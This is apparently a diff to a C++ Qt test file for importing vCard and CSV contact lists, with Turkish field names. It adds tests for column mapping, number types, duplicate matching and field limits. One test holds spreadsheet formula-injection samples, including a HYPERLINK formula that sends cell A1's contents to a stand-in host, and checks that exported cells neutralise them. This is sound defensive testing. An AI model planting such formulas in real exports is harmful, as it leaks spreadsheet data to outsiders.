@@ -1,5 +1,6 @@
 // Reading vCard and CSV files as other programs write them, and planning what an import does.
 #include "lists/csv.h"
+#include "lists/csvcolumns.h"
 #include "lists/importplan.h"
 #include "lists/vcard.h"
 #include "store/turkish.h"
@@ -63,6 +64,11 @@ ContactFields upper(const ContactFields& f)
 class ContactReadTest : public QObject {
     Q_OBJECT
 private slots:
+    void csvColumnsByWhatTheHeaderHolds_data();
+    void csvColumnsByWhatTheHeaderHolds();
+    void rememberedChoicesOfAnEarlierVersion();
+    void numberTypes_data();
+    void numberTypes();
     void handMadeCards_data();
     void handMadeCards();
     void cardsWrittenByVobject();
@@ -76,10 +82,12 @@ private slots:
     void csvQuirks();
     void csvWrittenByPython_data();
     void csvWrittenByPython();
+    void csvCellsAreNeverFormulas();
     void badCsvFiles_data();
     void badCsvFiles();
     void duplicatesAndRules();
     void recordsTheFileHoldsTwice();
+    void personsMatchByTheWholeName();
     void numberKeysFindTheSameLine_data();
     void numberKeysFindTheSameLine();
     void mappingGuessedAndRemembered();
@@ -360,6 +368,37 @@ void ContactReadTest::csvWrittenByPython()
     QCOMPARE(lists::ReadCsv(lists::WriteCsv(rows)).rows, rows);
 }
 
+void ContactReadTest::csvCellsAreNeverFormulas()
+{
+    const Table rows = {{"E-MAIL", "CEP TEL-1", "NOT"},
+                        {"=HYPERLINK(\"http://x.example/?\"&A1;\"tıkla\")", "+90 532 111 22 33", "-1+2"},
+                        {"@SUM(A1:A3)", "\tsekme", "\r\nsatır"},
+                        {"'=zaten tırnaklı", "'düz", "a=b"},
+                        {"''+iki", "", "="},
+                        {"'", "''", "'a"}};
+    QTemporaryDir dir;
+    const QString path = dir.filePath("liste.csv");
+    QFile out(path);
+    QVERIFY(out.open(QIODevice::WriteOnly));
+    out.write(lists::WriteCsv(rows));
+    out.close();
+    // What a spreadsheet would find in each cell: nothing that starts a formula.
+    const QJsonArray read = QJsonDocument::fromJson(runPython({"csv", path}, {})).object().value("rows").toArray();
+    QCOMPARE(read.size(), rows.size());
+    for (int r = 0; r < rows.size(); ++r) {
+        for (int c = 0; c < rows[r].size(); ++c) {
+            const QString cell = read[r].toArray()[c].toString();
+            QVERIFY2(cell.isEmpty() || !QString("=+-@\t\r").contains(cell.front()), qPrintable(cell));
+            const QString text = QString(rows[r][c]).remove(QRegularExpression("^'*"));
+            const bool guarded = !text.isEmpty() && QString("=+-@\t\r").contains(text.front());
+            QCOMPARE(cell, guarded ? "'" + rows[r][c] : cell);
+        }
+    }
+    QCOMPARE(read[3].toArray()[1].toString(), QString("'düz"));
+    // Our own reader gives every text back as it was.
+    QCOMPARE(lists::ReadCsv(fileContent(path)).rows, rows);
+}
+
 void ContactReadTest::badCsvFiles_data()
 {
     QTest::addColumn<QByteArray>("file");
@@ -372,6 +411,15 @@ void ContactReadTest::badCsvFiles_data()
     QTest::newRow("binary") << QByteArray("\x89PNG\r\n\x1a\n\x00\x00\x00\rIHDR", 16)
                             << "DOSYA METİN DEĞİL; BİR VCARD YA DA CSV DOSYASI SEÇİN.";
     QTest::newRow("empty") << QByteArray("\r\n\r\n") << "CSV DOSYASINDA BAŞLIK SATIRI YOK.";
+    const QByteArray longField(lists::kMaxCsvField + 1, 'x');
+    const QString tooLong = QString("CSV DOSYASININ 2. SATIRINDA %1 KARAKTERDEN UZUN BİR ALAN VAR; DOSYA OKUNMADI.")
+                                .arg(lists::kMaxCsvField);
+    QTest::newRow("a field past the limit") << "AD,TEL\r\n" + longField + ",1\r\n" << tooLong;
+    QTest::newRow("a quoted field past the limit") << "AD,TEL\r\n\"" + longField + "\",1\r\n" << tooLong;
+    QTest::newRow("a field past the limit, in pieces")
+        << "AD,TEL\r\n\"" + QByteArray(lists::kMaxCsvField / 2, 'x') + "\"\"" + QByteArray(lists::kMaxCsvField / 2, 'y')
+               + "\",1\r\n"
+        << tooLong;
 }
 
 void ContactReadTest::badCsvFiles()
@@ -467,6 +515,41 @@ void ContactReadTest::recordsTheFileHoldsTwice()
     QCOMPARE(existingIndex, (QVector<int> {-1, -1, -1, -1, 0}));
 }
 
+void ContactReadTest::personsMatchByTheWholeName()
+{
+    // A person is the first name and the surname together: one of them alike is another person.
+    const std::vector<lists::ExistingRecord> existing
+        = {{3, fields({{Kategori, "GENEL"}, {FirmaAdi, "AHMET"}, {Ilgili1, "YILMAZ"}})}};
+    std::vector<lists::ImportCandidate> incoming;
+    auto add = [&](const QString& first, const QString& last) {
+        incoming.push_back({fields({{Kategori, "GENEL"}, {FirmaAdi, first}, {Ilgili1, last}}),
+                            {},
+                            QString("%1. KART").arg(incoming.size() + 1)});
+    };
+    add("Ahmet", "Kaya");    // the same first name only
+    add("Mehmet", "Yılmaz"); // the same surname only
+    add("ahmet", "yılmaz");  // the person of the directory
+    add("Mehmet", "Öz");
+    add("Mehmet", "Ak"); // the same first name as the card before
+    add("MEHMET", "ÖZ"); // the card before that again
+    lists::ImportRules rules;
+    rules.kind = DirectoryKind::Persons;
+    rules.storedForm = upper;
+    rules.categories = {"GENEL"};
+    const lists::ImportPlan plan = lists::PlanImport(incoming, existing, rules);
+    using S = lists::ImportState;
+    QVector<S> states;
+    QVector<int> earlier, existingIndex;
+    for (const lists::ImportItem& i : plan.items) {
+        states << i.state;
+        earlier << i.earlier;
+        existingIndex << i.existing;
+    }
+    QCOMPARE(states, (QVector<S> {S::New, S::New, S::Duplicate, S::New, S::New, S::Duplicate}));
+    QCOMPARE(existingIndex, (QVector<int> {-1, -1, 0, -1, -1, -1}));
+    QCOMPARE(earlier, (QVector<int> {-1, -1, -1, -1, -1, 3}));
+}
+
 void ContactReadTest::numberKeysFindTheSameLine_data()
 {
     QTest::addColumn<QString>("stored");
@@ -553,6 +636,95 @@ void ContactReadTest::otherProgramsHeadersMapped()
     for (int f = 0; f < lists::kRecordFields; ++f)
         names[f].prepend(own[f]);
     QCOMPARE(lists::GuessCsvMapping(header, names, QString()), expected);
+}
+
+void ContactReadTest::csvColumnsByWhatTheHeaderHolds_data()
+{
+    namespace role = lists::role;
+    QTest::addColumn<DirectoryKind>("kind");
+    QTest::addColumn<QStringList>("header");
+    QTest::addColumn<QVector<int>>("expected");
+    const auto companies = DirectoryKind::Companies;
+    const auto persons = DirectoryKind::Persons;
+    QTest::newRow("Ad beside Soyad is a given name")
+        << companies << QStringList {"Ad", "Soyad", "Firma"} << QVector<int> {Ilgili1, Ilgili1, FirmaAdi};
+    QTest::newRow("Ad alone may be the company's")
+        << companies << QStringList {"Ad", "Telefon"} << QVector<int> {role::None, Is1};
+    QTest::newRow("Ünvan names the company")
+        << companies << QStringList {"ünvan", "Yetkili Kişi"} << QVector<int> {FirmaAdi, Ilgili1};
+    QTest::newRow("Ünvan beside a company column")
+        << companies << QStringList {"Firma", "Ünvan"} << QVector<int> {FirmaAdi, role::IfEmpty(FirmaAdi)};
+    QTest::newRow("beside a person's name it is the person's title")
+        << companies << QStringList {"Unvan", "Ad", "Soyadı", "Şirket"}
+        << QVector<int> {role::None, Ilgili1, Ilgili1, FirmaAdi};
+    QTest::newRow("persons: identity and numbers; no company field")
+        << persons << QStringList {"Adı", "Soyadı", "TC Kimlik No", "Cep", "Ev Tel", "İş Tel", "Firma"}
+        << QVector<int> {FirmaAdi, Ilgili1, Cep1, Is1, Is2, Ilgili2, role::None};
+    QTest::newRow("the business address for a company")
+        << companies << QStringList {"Home City", "Business City", "Business Street"}
+        << QVector<int> {role::None, Ilce, AcikAdres};
+    QTest::newRow("the home address for a person")
+        << persons << QStringList {"Home City", "Business City", "Business Street"}
+        << QVector<int> {Ilce, role::None, role::None};
+    QTest::newRow("typed values, their types, a second address")
+        << companies
+        << QStringList {"Phone 1 - Type", "Phone 1 - Value", "E-mail 1 - Label", "E-mail 1 - Value", "Address 2 - City"}
+        << QVector<int> {role::TypeOf, role::TypedNumber, role::TypeOf, Email, role::None};
+    QTest::newRow("the same export in Turkish")
+        << companies << QStringList {"Telefon 1 - Tür", "Telefon 1 - Değer", "E-posta 1 - Değer", "Adres 1 - Şehir",
+                                     "Adres 1 - Bölge", "Kuruluş 1 - Ad",    "Kuruluş 1 - Unvan"}
+        << QVector<int> {role::TypeOf, role::TypedNumber, Email, Ilce, Sehir, FirmaAdi, role::None};
+}
+
+void ContactReadTest::csvColumnsByWhatTheHeaderHolds()
+{
+    QFETCH(DirectoryKind, kind);
+    QFETCH(QStringList, header);
+    QFETCH(QVector<int>, expected);
+    const QVector<int> roles = lists::GuessCsvColumns(header, {}, lists::CommonCsvHeaders(kind), QString(), kind);
+    QCOMPARE(roles, expected);
+    // A typed value finds the column that names its type.
+    for (int c = 0; c < header.size(); ++c) {
+        if (roles[c] == lists::role::TypedNumber)
+            QCOMPARE(lists::TypeColumnOf(header, c), c - 1);
+    }
+}
+
+void ContactReadTest::rememberedChoicesOfAnEarlierVersion()
+{
+    // An earlier version knew no typed columns and remembered them as not imported: that was no
+    // choice of the user's. A field the user chose is kept, and so is any choice remembered since.
+    const QStringList header = {"Phone 1 - Type", "Phone 1 - Value", "Notlar"};
+    const QString earlier = R"({"PHONE 1 - TYPE": -1, "PHONE 1 - VALUE": -1, "NOTLAR": 3})";
+    const auto kind = DirectoryKind::Companies;
+    QCOMPARE(lists::GuessCsvColumns(header, {}, {}, earlier, kind),
+             (QVector<int> {lists::role::TypeOf, lists::role::TypedNumber, Cep1}));
+    const QString now = lists::RememberCsvMapping(header, {-1, -1, 3}, earlier);
+    QCOMPARE(lists::GuessCsvColumns(header, {}, {}, now, kind), (QVector<int> {-1, -1, Cep1}));
+}
+
+void ContactReadTest::numberTypes_data()
+{
+    QTest::addColumn<QString>("label");
+    QTest::addColumn<int>("company");
+    QTest::addColumn<int>("person");
+    QTest::newRow("mobile") << "Mobile" << Cep1 << Is1;
+    QTest::newRow("Turkish mobile") << "Cep" << Cep1 << Is1;
+    QTest::newRow("a fax of work, marked first") << "* Work Fax" << Faks1 << Faks1;
+    QTest::newRow("Turkish fax") << "İş Faksı" << Faks1 << Faks1;
+    QTest::newRow("home") << "Home" << Is1 << Is2;
+    QTest::newRow("Turkish home") << "Ev" << Is1 << Is2;
+    QTest::newRow("no label") << "" << Is1 << Ilgili2;
+    QTest::newRow("main") << "Main" << Is1 << Ilgili2;
+}
+
+void ContactReadTest::numberTypes()
+{
+    QFETCH(QString, label);
+    QFETCH(int, company);
+    QFETCH(int, person);
+    QCOMPARE(lists::FieldOfNumberType(DirectoryKind::Companies, label), company);
+    QCOMPARE(lists::FieldOfNumberType(DirectoryKind::Persons, label), person);
 }
 
 QTEST_MAIN(ContactReadTest)
